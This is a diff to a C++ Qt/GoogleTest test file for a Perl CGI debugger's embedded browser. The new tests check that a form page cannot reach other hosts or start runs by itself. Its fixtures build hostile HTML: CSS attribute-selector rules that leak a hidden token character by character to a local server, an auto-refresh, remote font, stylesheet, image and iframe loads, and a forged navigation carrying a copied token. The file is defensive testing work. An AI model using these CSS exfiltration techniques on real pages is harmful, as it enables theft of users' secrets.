@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 #include <signal.h>
 
+#include <map>
 #include <memory>
 #include <optional>
 
@@ -14,6 +15,8 @@
 #include <QLineEdit>
 #include <QPushButton>
 #include <QThread>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTimer>
 
 #include "debugger/ui/run_controller.h"
@@ -62,6 +65,38 @@ const std::string kScript = std::string(
                                 "print \"Content-type: text/html\\n\\n<p>got [$q]</p>\\n\";\n"
                                 "print \"<form action=\\\"t.cgi\\\"><input name=second value=yes>") +
                             kSubmitButton + "</form>\\n\" unless $q =~ /second/;\n";
+
+// A small web server of the test on 127.0.0.1: it answers every request with a page and keeps
+// the request lines it got.
+class TLocalWebServer {
+ public:
+  TLocalWebServer() {
+    server_.listen(QHostAddress::LocalHost, 0);
+    QObject::connect(&server_, &QTcpServer::newConnection, [this] {
+      while (QTcpSocket* socket = server_.nextPendingConnection()) {
+        QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] {
+          QByteArray& in = pending_[socket];
+          in += socket->readAll();
+          if (!in.contains("\r\n\r\n")) return;
+          requests.push_back(in.left(in.indexOf("\r\n")).toStdString());
+          const QByteArray body = "<html><body><form action=\"/x\"><input name=email value=x></form></body></html>";
+          socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\nContent-Length: " +
+                        QByteArray::number(body.size()) + "\r\n\r\n" + body);
+          socket->disconnectFromHost();
+          pending_.erase(socket);
+        });
+        QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+      }
+    });
+  }
+  bool Listening() const { return server_.isListening(); }
+  std::string Address() const { return "http://127.0.0.1:" + std::to_string(server_.serverPort()); }
+  std::vector<std::string> requests;
+
+ private:
+  QTcpServer server_;
+  std::map<QTcpSocket*, QByteArray> pending_;
+};
 
 class MainFormBrowser : public ::testing::Test, public MainFormFixture {
  protected:
@@ -114,6 +149,16 @@ class MainFormBrowser : public ::testing::Test, public MainFormFixture {
       if (!AskPage("Input.dispatchMouseEvent", click)) return false;
     }
     return true;
+  }
+  // The followed page's value of the script EXPRESSION (evaluated by the test, not the page).
+  QJsonValue Evaluate(const QString& expression) {
+    std::optional<QJsonObject> r = AskPage("Runtime.evaluate", {{"expression", expression}, {"returnByValue", true}});
+    return r ? r->value("result").toObject().value("value") : QJsonValue();
+  }
+  bool Shows(const QString& address) {
+    return RunUntilSlow([&] {
+      return Evaluate("location.href.indexOf('" + address + "') >= 0 && document.readyState == 'complete'").toBool();
+    });
   }
   bool PausedAtFirstLine() {
     return RunUntilSlow([&] {
@@ -198,8 +243,8 @@ TEST_F(MainFormBrowser, AnActionsQueryReachesTheRunAsTheBrowserSendsIt) {
 }
 
 // A form page for t.pl tries to run a script by itself: its scripts read the form's token or
-// make up an address naming other.pl, and it refreshes to such an address. Nothing runs, and
-// other.pl stays the main script. The user's submission of a form for t.pl runs t.pl.
+// make up an address naming other.pl, and it would refresh to such an address. Nothing runs,
+// the copy stays, and other.pl stays the main script. The user's submission of a form for t.pl runs t.pl.
 TEST_F(MainFormBrowser, AFormPageCannotStartARunNorChooseItsScript) {
   if (!HaveChromium()) GTEST_SKIP() << "no chromium installed";
   CountRuns();
@@ -222,13 +267,13 @@ TEST_F(MainFormBrowser, AFormPageCannotStartARunNorChooseItsScript) {
                         "document.forms[0].QMT.value + '&via=token'</script>"
                         "<script>setTimeout(function() { location.href = 'res.htm?QMINST=1&QMS=other.pl&a=x' }, 0)"
                         "</script>"));
-  // The refresh comes a second after the page loaded, once its scripts would have run.
-  ASSERT_TRUE(RunUntilSlow([&] {
-    return Contains(Cgi().HandOff().Tracker().Query(), "via=meta") || finished > 0 || form->RunController().PerlRunning();
-  })) << Cgi().HandOff().Tracker().Query();
-  EXPECT_TRUE(Contains(Cgi().HandOff().Tracker().Query(), "via=meta")) << Cgi().HandOff().Tracker().Query();
+  // The page loaded; its scripts and its refresh (a second later) would have gone by after a
+  // few more polls. The copy is still shown.
+  ASSERT_TRUE(Shows("qmform.htm"));
   const int seen = polls;
-  ASSERT_TRUE(RunUntilSlow([&] { return polls > seen + 3; }));
+  ASSERT_TRUE(RunUntilSlow([&] { return polls > seen + 4; }));
+  EXPECT_TRUE(Shows("qmform.htm"));
+  EXPECT_FALSE(Contains(Cgi().HandOff().Tracker().Query(), "via=")) << Cgi().HandOff().Tracker().Query();
   EXPECT_EQ(finished, 0);
   EXPECT_FALSE(form->RunController().PerlRunning());
   EXPECT_EQ(form->State().mainScriptPath, other);
@@ -240,6 +285,94 @@ TEST_F(MainFormBrowser, AFormPageCannotStartARunNorChooseItsScript) {
   ASSERT_TRUE(Finished());
   EXPECT_EQ(form->State().mainScriptPath, t);
   EXPECT_EQ(finished, 1);
+  EXPECT_TRUE(dialogs.empty()) << ::testing::PrintToString(dialogs);
+  EXPECT_TRUE(prompter.Messages().empty());
+}
+
+// A form page with no script tries to run its script by itself: style rules that match the
+// characters of the form's token and would load an address of a web server for each, its own
+// style sheet, font, image and frame from there, and a refresh to that server at once. Nothing
+// reaches the server, the page stays, nothing runs; the page's own inline style and local
+// images still show. A page of the server named qmform.htm is no form page of the IDE, even
+// when the browser goes from it to res.htm with the right token. The user's click on the
+// form's submit button runs the script with the form's fields.
+TEST_F(MainFormBrowser, AFormPageReachesNoOtherHostAndOnlyTheUsersSubmissionRuns) {
+  if (!HaveChromium()) GTEST_SKIP() << "no chromium installed";
+  CountRuns();
+  TLocalWebServer web;
+  ASSERT_TRUE(web.Listening());
+  const std::string t = dir.write("work/t.pl", "print \"Content-type: text/html\\n\\n<p>t got [$ENV{'QUERY_STRING'}]</p>\";\n");
+  prompter.AnswerOpen(t);
+  Click("OpenScript1");
+  Cgi().CheckStopTop->setChecked(false);
+  int polls = 0;
+  QObject::connect(&Cgi().TimerBrowser, &QTimer::timeout, [&polls] { ++polls; });
+  const std::string gif("GIF89a\x01\x00\x01\x00\x80\x00\x00\x00\x00\x00\xff\xff\xff!\xf9\x04\x01\x00\x00\x00\x00,"
+                        "\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02D\x01\x00;",
+                        43);
+  const std::string dot = dir.write("work/dot.gif", gif);
+  const std::string host = web.Address();
+  std::string rules, marks;
+  for (const char c : std::string("0123456789abcdef")) {
+    rules += std::string("input[name=QMT][value*=\"") + c + "\"] ~ #t" + c + " { background: url(" + host + "/t/" + c + ") }\n";
+    marks += std::string("<span id=t") + c + "></span>";
+  }
+  const std::string page = dir.write(
+      "work/leak.htm",
+      "<html><head><meta http-equiv=\"refresh\" content=\"0;url=" + host + "/qmform.htm\">"
+      "<link rel=stylesheet href=\"" + host + "/sheet.css\"><style>@import url(" + host + "/import.css);\n"
+      "@font-face { font-family: away; src: url(" + host + "/font.woff) } body { font-family: away }\n" + rules +
+      "</style></head><body><form action=\"t.pl\"><input name=email value=x>" + marks + kSubmitButton +
+      "<p id=styled style=\"color: rgb(1, 2, 3)\">styled</p><img id=local src=\"file://" + dot + "\">"
+      "<img id=inline src=\"data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7\">"
+      "<img src=\"" + host + "/image.gif\"><iframe src=\"" + host + "/frame.htm\"></iframe></form></body></html>");
+
+  Display(page);
+  ASSERT_TRUE(Shows("qmform.htm"));
+  // The rules matched (the page would have loaded their addresses), the inline style and the
+  // local images show.
+  EXPECT_TRUE(Evaluate("Array.from(document.querySelectorAll('span')).some(function(e) {"
+                       " return getComputedStyle(e).backgroundImage.indexOf('127.0.0.1') >= 0; })")
+                  .toBool());
+  EXPECT_EQ(Evaluate("getComputedStyle(document.getElementById('styled')).color").toString().toStdString(),
+            "rgb(1, 2, 3)");
+  EXPECT_TRUE(RunUntilSlow([&] {
+    return Evaluate("document.getElementById('local').naturalWidth == 1 && "
+                    "document.getElementById('inline').naturalWidth == 1").toBool();
+  }));
+  const int seen = polls;
+  ASSERT_TRUE(RunUntilSlow([&] { return polls > seen + 4; }));
+  EXPECT_TRUE(web.requests.empty()) << ::testing::PrintToString(web.requests);
+  EXPECT_TRUE(Shows("qmform.htm"));
+  EXPECT_EQ(finished, 0);
+  EXPECT_FALSE(form->RunController().PerlRunning());
+
+  // The browser goes to the server's qmform.htm, then to res.htm with the copy's own token.
+  const std::string copy = dir.read("inst/DEBUG2/qmform.htm");
+  const size_t at = copy.find("<input name=QMT type=hidden value=");
+  ASSERT_NE(at, std::string::npos);
+  const std::string token = copy.substr(at + 34, 32);
+  ASSERT_TRUE(AskPage("Page.navigate", {{"url", QString::fromStdString(host + "/qmform.htm")}}));
+  ASSERT_TRUE(Shows("127.0.0.1"));
+  const int onServer = polls;
+  ASSERT_TRUE(RunUntilSlow([&] { return polls > onServer + 2; }));
+  const std::string forged = "file://" + dir.file("inst/DEBUG2/res.htm") + "?QMINST=1&QMS=t.pl&QMT=" + token + "&email=x";
+  ASSERT_TRUE(AskPage("Page.navigate", {{"url", QString::fromStdString(forged)}}));
+  ASSERT_TRUE(RunUntilSlow([&] { return Contains(Cgi().HandOff().Tracker().Query(), "email=x"); }));
+  const int forgedSeen = polls;
+  ASSERT_TRUE(RunUntilSlow([&] { return polls > forgedSeen + 3; }));
+  EXPECT_EQ(finished, 0);
+  EXPECT_FALSE(form->RunController().PerlRunning());
+  EXPECT_FALSE(Contains(Output(), "t got"));
+
+  // The user's click on the copy's submit button runs t.pl with the form's fields.
+  web.requests.clear();
+  Display(page);
+  ASSERT_TRUE(ClickSubmit("qmform.htm"));
+  ASSERT_TRUE(RunUntilSlow([&] { return Contains(Output(), "t got [email=x]"); })) << Output();
+  ASSERT_TRUE(Finished());
+  EXPECT_EQ(finished, 1);
+  EXPECT_TRUE(web.requests.empty()) << ::testing::PrintToString(web.requests);
   EXPECT_TRUE(dialogs.empty()) << ::testing::PrintToString(dialogs);
   EXPECT_TRUE(prompter.Messages().empty());
 }
